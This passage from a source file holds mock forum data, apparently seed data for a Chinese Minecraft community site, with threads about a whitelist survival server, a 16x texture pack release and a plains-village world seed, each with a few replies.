    typename: '纯净生存',
    recommend_add: 18,
    posts: [
      {
        pid: 200_640,
        authorid: 1005,
        ago: 15 * day,
        message:
          '<strong>服务器版本：</strong>Java 1.21<br /><strong>类型：</strong>纯净生存，不回档，不卖物品<br />' +
          '<strong>人数：</strong>白名单制，目前 40 人<br />申请方式：回帖写上游戏 ID 和游戏时长。',
      },
      { pid: 200_641, authorid: 1004, ago: 14 * day, message: 'ID：NetheriteHoe，玩了两周，求带' },
    ],
  },
  {
    tid: 10249,
    fid: 41,
    subject: '【材质】原汁原味 16x 高清重绘材质包 v3.2',
    authorid: 1003,
    views: 21_506,
    digest: 1,
    displayorder: 0,
    closed: false,
    typename: '材质包',
    recommend_add: 1_320,
    posts: [
      {
        pid: 200_660,
        authorid: 1003,
        ago: 40 * day,
        message:
          '保持原版风格的 16x 重绘，适配 1.20 – 1.21。<br />更新内容：<br />1. 重绘了全部铜块与氧化变种<br />' +
          '2. 新增试炼密室方块<br /><br />下载见附件（5 金粒，支持一下作者）。',
        attachments: [texturePack],
      },
      { pid: 200_661, authorid: 1002, ago: 39 * day, message: '用了两年了，一直是主力材质 ' + smile },
    ],
  },
  {
    tid: 10250,
    fid: 41,
    subject: '分享一个超适合建筑的平原村庄种子',
    authorid: 1002,
    views: 2_044,
    digest: 0,
    displayorder: 0,
    closed: false,
    typename: '种子',
    recommend_add: 75,
    posts: [
      {
        pid: 200_680,
        authorid: 1002,
        ago: 4 * day,
        message:
          '种子：<strong>-4172144997902289642</strong>（Java 1.21）<br />出生点旁边就是平原村庄，往东 300 格有樱花林，地形很平，适合大型建筑。',
      },
      { pid: 200_681, authorid: 1001, ago: 3 * day, message: '刚进去看了，樱花林真的好看！' },
    ],
  },
  ...specialSeedThreads,
];
